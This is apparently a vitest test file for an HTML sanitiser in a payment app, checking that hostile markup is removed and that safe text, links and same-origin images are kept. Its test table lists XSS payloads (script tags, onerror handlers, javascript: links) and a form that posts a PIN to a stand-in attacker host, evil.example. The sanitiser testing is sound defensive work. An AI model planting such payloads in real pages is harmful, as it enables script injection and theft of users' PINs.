/*
 * Feeds HTML to serviceHtml, parses the result into a detached element and queries that tree, so
 * the checks do not depend on how the cleaned markup is spelled. One table lists what must be
 * gone; the tests after it cover what must survive: text, formatting, web links and pictures of
 * the service's origin. The last test runs a whole gateway description from the mock data through
 * the same path.
 */
import { describe, expect, it } from 'vitest';
import manualInputFields from '#mock/send_remittance/manual_input_fields.json';
import { serviceHtml } from './service_html';

/**
 * Only the origin of this base decides which pictures stay; the path /agent-api does not limit
 * them, as the /storage pictures below show.
 */
const service = 'https://service.test/agent-api';

function shown(html: string): HTMLElement {
  const box = document.createElement('div');
  // The base is passed in, so the results do not depend on the app's configured address.
  box.innerHTML = serviceHtml(html, service);
  return box;
}

describe('serviceHtml', () => {
  it.each([
    ['a script', '<p>Pay</p><script>window.hacked = 1</script>', 'script'],
    ['an event handler', '<img src="/x.png" onerror="window.hacked = 1">', '[onerror]'],
    ['a style element', '<style>button { display: none }</style><p>Pay</p>', 'style'],
    [
      'a fixed overlay',
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Pay</div>',
      '[style]',
    ],
    ['a style with a url', '<p style="background:url(https://evil.example/t)">x</p>', '[style]'],
    ['a frame', '<iframe src="https://evil.example"></iframe>', 'iframe'],
    ['an old frame set', '<frameset><frame src="https://evil.example"></frameset>', 'frame'],
    ['an object', '<object data="https://evil.example/x.swf"></object>', 'object'],
    ['an embed', '<embed src="https://evil.example/x.swf">', 'embed'],
    [
      'a form that posts a PIN elsewhere',
      '<form action="https://evil.example/pin" method="post"><input name="pin"><button>Go</button></form>',
      'form, input, button',
    ],
    ['a lone input', '<p>PIN <input type="password" name="pin"></p>', 'input'],
    ['a button', '<button onclick="alert(1)">Pay</button>', 'button'],
    ['a text area', '<textarea name="note"></textarea>', 'textarea'],
    ['a foreign picture', '<img src="https://tracker.example/pixel.png">', 'img'],
    ['a picture of the service over http', '<img src="http://service.test/logo.png">', 'img'],
    ['a data picture', '<img src="data:image/png;base64,AAAA">', 'img'],
    ['an svg script', '<svg><script>alert(1)</script></svg>', 'svg, script'],
    ['a base address', '<base href="https://evil.example/">', 'base'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
    ['a class that borrows the app’s looks', '<p class="overlay" id="root">x</p>', '[class], [id]'],
  ])('removes %s', (_case, html, selector) => {
    expect(shown(html).querySelector(selector)).toBeNull();
  });

  it('keeps the text, simple formatting and web links, opened outside the app', () => {
    const box = shown(
      '<p>Deposit to <b>0099</b> at <a href="https://bank.example/help">Help</a>.</p><ul><li>Keep the slip</li></ul>',
    );
    // textContent joins blocks without a separator, hence no blank between "Help." and "Keep".
    expect(box.textContent).toBe('Deposit to 0099 at Help.Keep the slip');
    expect(box.querySelector('b')).not.toBeNull();
    expect(box.querySelector('li')).not.toBeNull();
    const link = box.querySelector('a');
    expect(link?.getAttribute('href')).toBe('https://bank.example/help');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  // Links are parsed without a base, so /relative is no valid address and loses its href. The
  // mailto link does parse, but its scheme is neither http nor https. The element and its text
  // stay in each case.
  it.each([
    'javascript:alert(1)',
    'JaVaScRiPt:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'mailto:help@bank.example',
    '/relative',
  ])('leaves the link %s as text without an address', (href) => {
    const link = shown(`<a href="${href}">x</a>`).querySelector('a');
    expect(link?.textContent).toBe('x');
    expect(link?.hasAttribute('href')).toBe(false);
  });

  // Both forms end as the same absolute address: a path starting with a slash replaces /agent-api
  // whole when resolved against the base.
  it.each([
    ['an address on the service', 'https://service.test/storage/bank.png'],
    ['a path of the service', '/storage/bank.png'],
  ])('keeps a picture of the service’s own origin given as %s', (_case, src) => {
    const image = shown(`<p><img src="${src}"></p>`).querySelector('img');
    expect(image?.getAttribute('src')).toBe('https://service.test/storage/bank.png');
    // The source has no alt, so the empty one was added by the purifier's hook.
    expect(image?.getAttribute('alt')).toBe('');
  });

  it('cleans the stand-in’s hostile description and keeps its instructions', () => {
    const box = shown(manualInputFields.data.gateway.desc);
    expect(
      box.querySelectorAll('script, iframe, form, [style], [onerror], [onclick]'),
    ).toHaveLength(0);
    expect(box.textContent).toContain('Harbour Bank 0099-221-7');
  });
});
